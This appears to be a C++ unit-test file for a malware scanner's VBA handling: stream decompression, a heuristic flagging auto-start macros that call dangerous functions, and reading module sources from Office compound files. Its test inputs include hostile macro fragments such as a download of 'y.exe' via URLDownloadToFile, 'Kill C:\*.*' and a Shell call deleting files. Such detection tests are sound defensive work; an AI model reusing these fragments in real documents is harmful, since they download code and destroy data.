// VBA projects: the compression of their streams, the macro heuristic over
// module source, and reading the sources out of a compound file.
#include <gtest/gtest.h>

#include <algorithm>

#include "checks/compound_file.h"
#include "checks/macro_heuristic.h"
#include "checks/vba_compression.h"
#include "checks/vba_project.h"
#include "engine_fixture.h"
#include "fixtures/bytes.h"
#include "fixtures/vba_fixtures.h"

namespace qz::test {
namespace {

std::string Decompressed(const std::string& in, qze::VbaDecompression want = qze::VbaDecompression::kOk,
                         size_t max = 1 << 24) {
  std::vector<uint8_t> out;
  EXPECT_EQ(qze::DecompressVba(BytesOf(in), max, &out), want);
  return std::string(out.begin(), out.end());
}

// The two worked examples of the format's description: literals only, and
// literals mixed with copy tokens of growing offset width.
TEST(VbaCompression, DecodesTheFormatsWorkedExamples) {
  EXPECT_EQ(Decompressed(Unhex("0119b000616263646566676800696a6b6c6d6e6f7000717273747576"
                               "2e")),
            "abcdefghijklmnopqrstuv.");
  EXPECT_EQ(Decompressed(Unhex("012fb00023616161626364658266007061676869"
                               "6a013808616b6c00306d6e6f700671027004107273747576107778797a003c")),
            "#aaabcdefaaaaghijaaaaaklaaamnopqaaaaaaaaaaaarstuvwxyzaaa");
}

TEST(VbaCompression, RoundTripsAcrossChunksAndStopsAtTheLimit) {
  std::string text;
  for (int i = 0; text.size() < 20000; ++i) text += "Sub Line" + std::to_string(i % 37) + "()\r\nEnd Sub\r\n";
  const std::string compressed = CompressVba(text);
  EXPECT_LT(compressed.size(), text.size() / 2);
  EXPECT_EQ(Decompressed(compressed), text);
  EXPECT_EQ(Decompressed(compressed, qze::VbaDecompression::kCut, 5000), text.substr(0, 5000));
}

TEST(VbaCompression, DamagedContainersAreRecognised) {
  const std::string good = CompressVba("Attribute VB_Name = \"Module1\"\r\nAttribute VB_Name = \"Module1\"\r\n");
  std::string bad_chunk = good;
  bad_chunk[2] = static_cast<char>(bad_chunk[2] & 0x8F);  // chunk signature bits cleared
  std::string far_copy = Unhex("0103b0011000");           // a copy token before any byte
  const std::string cases[] = {"", "\x02" + good.substr(1), bad_chunk, far_copy, good.substr(0, 1) + "\x05"};
  for (const auto& c : cases) Decompressed(c, qze::VbaDecompression::kDamaged);
}

TEST(MacroHeuristic, AutoStartWithADangerousCallIsSuspicious) {
  struct Case {
    const char* source;
    bool autoStart;
    bool action;
  };
  const Case cases[] = {
      {"Sub AutoOpen()\r\n  Shell \"cmd /c del x\"\r\nEnd Sub\r\n", true, true},
      {"Private Sub Document_Open()\nx = 1\nEnd Sub\n", true, false},
      {"Private Sub workbook_open()\nEnd Sub\n", true, false},
      {"Sub Auto_Open ()\nEnd Sub\n", true, false},
      {"Sub Helper()\n  URLDownloadToFileA 0, u, f, 0, 0\nEnd Sub\n", false, true},
      {"Sub Helper()\n  Set o = CreateObject(\"WScript.Shell\")\nEnd Sub\n", false, true},
      {"Sub Helper()\n  Kill \"C:\\*.*\"\nEnd Sub\n", false, true},
      {"Sub Helper()\n  ThisDocument.VBProject.VBComponents(1).Export f\nEnd Sub\n", false, true},
      // Not so: other words that contain the names, calls of them, comments.
      {"Sub Skill()\n  ShellSort a\n  KillCount = 0\nEnd Sub\n", false, false},
      {"Sub Main()\n  Call AutoOpen\nEnd Sub\n", false, false},
      {"' Sub AutoOpen()\n  Rem Shell here\nx = \"it's\" ' Kill\n", false, false},
      {"Function AutoExec()\nEnd Function\n", true, false},
  };
  for (const auto& c : cases) {
    qze::MacroTraits traits;
    qze::ReadMacroSource(c.source, &traits);
    EXPECT_EQ(traits.autoStart, c.autoStart) << c.source;
    EXPECT_EQ(traits.action, c.action) << c.source;
    EXPECT_EQ(qze::IsSuspicious(traits), c.autoStart && c.action) << c.source;
  }
}

TEST(VbaProject, SourcesOfEveryModuleAreJudgedTogether) {
  // The auto-start in one module, the call in another.
  const std::vector<VbaModule> split = {
      {"ThisDocument", "Private Sub Document_Open()\r\n  Module1.Fetch\r\nEnd Sub\r\n"},
      {"Module1", "Sub Fetch()\r\n  URLDownloadToFile 0, \"http://x/y\", \"y.exe\", 0, 0\r\nEnd Sub\r\n"},
  };
  const std::string doc = WordDocumentWithMacros(split);
  const qze::ByteSource source(BytesOf(doc));
  qze::CompoundFile file;
  ASSERT_EQ(file.Open(&source), qze::CompoundStatus::kOk);
  const std::vector<uint32_t> storages = qze::FindVbaStorages(file);
  ASSERT_EQ(storages.size(), 1u);
  const std::vector<uint32_t>& top = file.Children(0);
  ASSERT_TRUE(std::any_of(top.begin(), top.end(), [&](uint32_t i) {
    const auto& inside = file.Children(i);
    return qze::EntryNameIs(file.entries()[i].name, "Macros") &&
           std::find(inside.begin(), inside.end(), storages[0]) != inside.end();
  }));
  qze::VbaBudget budget = {1 << 20, 1 << 22};
  qze::MacroTraits traits;
  EXPECT_EQ(qze::ReadVbaSources(file, storages[0], &budget, &traits), qze::VbaSourceStatus::kComplete);
  EXPECT_TRUE(qze::IsSuspicious(traits));

  // The budget bounds what is read: the call lies beyond it.
  budget = {split[0].source.size() + 10, 1 << 22};
  traits = {};
  EXPECT_EQ(qze::ReadVbaSources(file, storages[0], &budget, &traits), qze::VbaSourceStatus::kPartial);
  EXPECT_TRUE(traits.autoStart);
  EXPECT_FALSE(traits.action);

  // So does the budget of bytes read: here not even the "dir" stream fits.
  budget = {1 << 20, 100};
  traits = {};
  EXPECT_EQ(qze::ReadVbaSources(file, storages[0], &budget, &traits), qze::VbaSourceStatus::kPartial);
  EXPECT_FALSE(traits.autoStart);
}

TEST(VbaProject, DocumentsWithoutAProjectHaveNone) {
  const std::string plain = WriteCompoundFile({{"WordDocument", std::string(700, 'w')}, {"VBA", "not a storage"}});
  const qze::ByteSource source(BytesOf(plain));
  qze::CompoundFile file;
  ASSERT_EQ(file.Open(&source), qze::CompoundStatus::kOk);
  EXPECT_TRUE(qze::FindVbaStorages(file).empty());
}

}  // namespace
}  // namespace qz::test
